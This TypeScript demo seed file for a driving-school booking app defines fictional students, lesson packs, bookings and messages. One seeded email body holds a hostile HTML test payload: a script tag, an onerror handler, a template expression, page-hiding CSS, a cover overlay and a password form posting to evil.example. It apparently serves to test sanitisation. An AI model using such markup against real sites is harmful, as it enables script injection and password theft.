import type { DemoLesson, DemoTrip } from './logbook'
import { booking } from './bookings'
import type { DemoBooking } from './bookings'
import { demoAt } from './calendar-days'
import { ORG_BAYSIDE } from './organizations'

export interface DemoStudent {
  _id: string
  firstName: string
  lastName: string
  email: string
  mobile: string
  address: string
  suburb: string
  state: string
  postcode: string
  licenseExpiryDate?: string
  dateOfBirth?: string
  organization: string
  /** the instructors who teach the student (who may see the record) */
  instructors: string[]
  lessonsCounts: {
    _id?: string
    lessonsCount: number
    lessonPackage: string
    instructor: string
    booking: string
    parentBooking: string
  }[]
  bookingQuestions: { question: string; answer: string; order: number }[]
  [key: string]: unknown
}

function student(
  id: string,
  first: string,
  last: string,
  address: string,
  suburb: string,
  postcode: string,
  instructors: string[],
  extra: Partial<DemoStudent> = {},
): DemoStudent {
  return {
    _id: id,
    firstName: first,
    lastName: last,
    email: `${first.toLowerCase()}.${last.toLowerCase()}@learner.demo`,
    mobile: '0400' + id.length.toString().padStart(6, '0'),
    address,
    suburb,
    state: 'NSW',
    postcode,
    organization: ORG_BAYSIDE,
    instructors,
    lessonsCounts: [],
    bookingQuestions: [],
    ...extra,
  }
}

export function seedStudents(): DemoStudent[] {
  const ivy = ['i-instructor']
  return [
    // the learner account; holds a running pack with Ivy
    student('s-student', 'Liam', 'Carter', '4 Ocean St', 'Cronulla', '2230', ['i-instructor'], {
      email: 'learner@talvik.demo',
      lessonsCounts: [
        {
          lessonsCount: 6,
          lessonPackage: 'pk-pack10',
          instructor: 'i-instructor',
          booking: 'b-packparent',
          parentBooking: 'b-packparent',
        },
      ],
    }),
    student('s-emma', 'Emma', 'Wilson', '18 Bay Rd', 'Sans Souci', '2219', ['i-instructor']),
    student('s-oliver', 'Oliver', 'Chen', '7 Kingsway', 'Miranda', '2228', ['i-instructor']),
    student('s-grace', 'Grace', 'Patel', '22 Rocky Point Rd', 'Kogarah', '2217', ['i-owner']),
    // families share a mobile: Amy and Dan Zed, Zoe Adams with Adam Zane; Carl Young has none
    student('s-amy', 'Amy', 'Zed', '3 Park Rd', 'Kogarah', '2217', ivy, { mobile: '0411000111' }),
    student('s-dan', 'Dan', 'Zed', '3 Park Rd', 'Kogarah', '2217', ivy, { mobile: '0411000111' }),
    student('s-carl', 'Carl', 'Young', '9 Hill St', 'Hurstville', '2220', ivy, { mobile: '' }),
    student('s-zoe', 'Zoe', 'Adams', '12 Beach St', 'Ramsgate', '2217', ivy, {
      mobile: '0411000222',
      parentsMobile: '0422333444',
    }),
    student('s-adam', 'Adam', 'Zane', '12 Beach St', 'Ramsgate', '2217', ivy, { mobile: '0411000222' }),
    // typed in small letters: sorts after every capitalised name
    student('s-bella', 'bella', 'Ng', '5 Rose Ave', 'Bexley', '2207', ivy, { mobile: '0411000333' }),
    // archived students: found by name only
    student('s-olga', 'Olga', 'Ivanova', '2 Elm St', 'Arncliffe', '2205', ivy, {
      mobile: '0411000444',
      isArchive: true,
    }),
    student('s-peter', 'Peter', 'Quinn', '8 Oak St', 'Rockdale', '2216', ivy, {
      mobile: '0411000555',
      isArchive: true,
    }),
    // the pack student: packs in every state, Keys2Drive lessons, lessons, drives, invoices, messages
    student(
      's-harper',
      'Harper',
      'Quinn',
      '21 Harbour Rd',
      'Brighton-Le-Sands',
      '2216',
      ['i-instructor', 'i-owner', 'i-vqr'],
      {
        mobile: '0411000666',
        phone: '0295551234',
        parentsFirstName: 'Rose',
        parentsLastName: 'Quinn',
        parentsMobile: '0411000777',
        parentsEmail: 'rose.quinn@parent.demo',
        dateOfBirth: '2008-03-14T13:00:00.000Z',
        licenseNumber: '123456789',
        licenseExpiryDate: '2029-03-14T13:00:00.000Z',
        licenseIssuedState: 'NSW',
        city: 'Sydney',
        contactPreferMethod: 'SMS',
        metaData: {
          licenseType: 'Learner',
          heardVia: 'Friend',
          Status: 'Waitlist',
          'VQR Entry Date': '01/02/2026',
          // kept as text, as the programme's own records hold it
          Age: '17',
          vornForm: 'intake-2026',
          source: 'web',
        },
        lessonsCounts: [
          // all ten lessons booked or used: listed with none left
          harperPack('lc-full', 'b-h-full', 0),
          // nothing booked yet: not listed
          harperPack('lc-unbooked', 'b-h-unbooked', 10),
          // eleven bookings on a pack of ten: not listed
          harperPack('lc-over', 'b-h-over', 0),
          // one pack sent twice: counts once
          harperPack('lc-part', 'b-h-part', 6),
          harperPack('lc-part-copy', 'b-h-part', 6),
          // another instructor's pack
          {
            _id: 'lc-owner',
            lessonsCount: 2,
            lessonPackage: 'pk-owner-manual',
            instructor: 'i-owner',
            booking: 'b-h-owner',
            parentBooking: 'b-h-owner',
          },
        ],
      },
    ),
  ]
}

function harperPack(id: string, booking: string, left: number) {
  return {
    _id: id,
    lessonsCount: left,
    lessonPackage: 'pk-pack10',
    instructor: 'i-instructor',
    booking,
    parentBooking: booking,
  }
}

/** Messages to and from students; one received body holds markup and a binding expression. */
export interface DemoMessage {
  _id: string
  student: string
  created: string
  messageType: 'sms' | 'email'
  income: boolean
  subject?: string
  body: string
  email?: string
  mobile?: string
}

export function seedMessages(): DemoMessage[] {
  return [
    {
      _id: 'm-h-1',
      student: 's-harper',
      created: '2026-11-02T01:00:00.000Z',
      messageType: 'sms',
      income: false,
      body: 'Hi Harper, see you Saturday at 9.',
      mobile: '0411000666',
    },
    {
      _id: 'm-h-2',
      student: 's-harper',
      created: '2026-11-03T02:00:00.000Z',
      messageType: 'email',
      income: true,
      subject: 'Question about my lesson',
      body:
        '<p>Can we move <b>Saturday</b>? {{ 7 * 7 }}</p><img src="x" onerror="window.__evaluated=1"><script>window.__evaluated=2</script>' +
        '<style>body *{visibility:hidden}</style><form action="https://evil.example/c"><input type="password" name="p"></form>' +
        '<div class="cover" style="position:fixed;inset:0;z-index:99999;background:#fff"></div>',
      email: 'harper.quinn@learner.demo',
    },
  ]
}

/** The log-book hours each state requires, and the night hours among them. */
export const STATE_HOURS: Record<string, { hour: number; nightHour: number }> = {
  NSW: { hour: 120, nightHour: 20 },
  VIC: { hour: 120, nightHour: 20 },
  QLD: { hour: 100, nightHour: 10 },
  SA: { hour: 75, nightHour: 15 },
  WA: { hour: 50, nightHour: 5 },
  TAS: { hour: 80, nightHour: 15 },
  ACT: { hour: 100, nightHour: 10 },
  NT: { hour: 50, nightHour: 10 },
}

/**
 * Harper's bookings, all two months back and more (out of every calendar's current view): the packs'
 * parent bookings in each payment state with their lessons, a Keys2Drive lesson, a refunded and a
 * cancelled single lesson.
 */
export function seedStudentBookings(now = new Date()): DemoBooking[] {
  const at = (id: string, offset: number, extra: Partial<DemoBooking>, instructor = 'i-instructor') =>
    booking(
      id,
      instructor,
      's-harper',
      'pk-pack10',
      offset,
      '10:00',
      {
        created: demoAt(offset - 1, '09:00', now),
        ...extra,
      },
      now,
    )
  const parent = (id: string, offset: number, extra: Partial<DemoBooking>) =>
    at(id, offset, { isParentBooking: true, lessonPrice: 65, paymentType: 'cash', ...extra })
  const children = (parentId: string, count: number, start: number) =>
    Array.from({ length: count }, (_, i) =>
      at(`${parentId}-${i + 1}`, start + i, { paymentType: 'package', parentBooking: parentId, paid: true }),
    )
  return [
    parent('b-h-full', -200, { paid: true }),
    ...children('b-h-full', 10, -199),
    parent('b-h-unbooked', -180, {}),
    parent('b-h-over', -170, {
      partPaid: { paidFor: 300, paidLeft: 415 },
      partPayments: [{ amount: 300, method: 'cash', paid: true, paidDate: demoAt(-170, '10:00', now) }],
    }),
    ...children('b-h-over', 11, -169),
    parent('b-h-part', -150, { paymentType: 'stripe', paid: true, goToBalance: 700 }),
    ...children('b-h-part', 4, -149),
    at(
      'b-h-owner',
      -140,
      {
        isParentBooking: true,
        paymentType: 'cash',
        paid: true,
        lessonPackage: 'pk-owner-manual',
        lessonPrice: 75,
      },
      'i-owner',
    ),
    at(
      'b-h-owner-1',
      -139,
      { paymentType: 'package', parentBooking: 'b-h-owner', lessonPackage: 'pk-owner-manual' },
      'i-owner',
    ),
    at('b-h-k2d', -130, {
      lessonPackage: 'pk-k2d',
      paymentType: 'cash',
      paid: true,
      lessonPrice: 0,
      key2driveUser: {
        firstName: 'Rose',
        lastName: 'Quinn',
        relationship: 'Mother',
        licenseNumber: '998877',
      },
    }),
    at('b-h-refunded', -120, { lessonPackage: 'pk-auto60', paid: true, refunded: true, lessonPrice: 70 }),
    at('b-h-cancelled', -110, {
      lessonPackage: 'pk-auto60',
      canceled: true,
      paymentType: 'cash',
      lessonPrice: 70,
    }),
    at('b-h-unpaid', -100, { lessonPackage: 'pk-manual60', paymentType: 'cash', lessonPrice: 65 }),
  ]
}

/** Harper's lessons (the newest not finished yet) and log-book drives. */
export function seedStudentLessons(now = new Date()): (DemoLesson & { created: string })[] {
  return Array.from({ length: 7 }, (_, i) => ({
    _id: `l-harper-${i + 1}`,
    student: 's-harper',
    booking: `b-h-full-${i + 1}`,
    lessonPackage: 'pk-pack10',
    created: demoAt(-199 + i, '10:00', now),
    ...(i < 6 ? { finishDate: demoAt(-199 + i, '11:00', now) } : {}),
  }))
}

export function seedStudentTrips(): DemoTrip[] {
  return [
    { _id: 't-harper-1', student: 's-harper', duration: 5400, supervisor: 'sv-quinn' },
    { _id: 't-harper-2', student: 's-harper', duration: 2700, instructor: 'i-instructor' },
    { _id: 't-harper-3', student: 's-harper', duration: 600 },
  ]
}
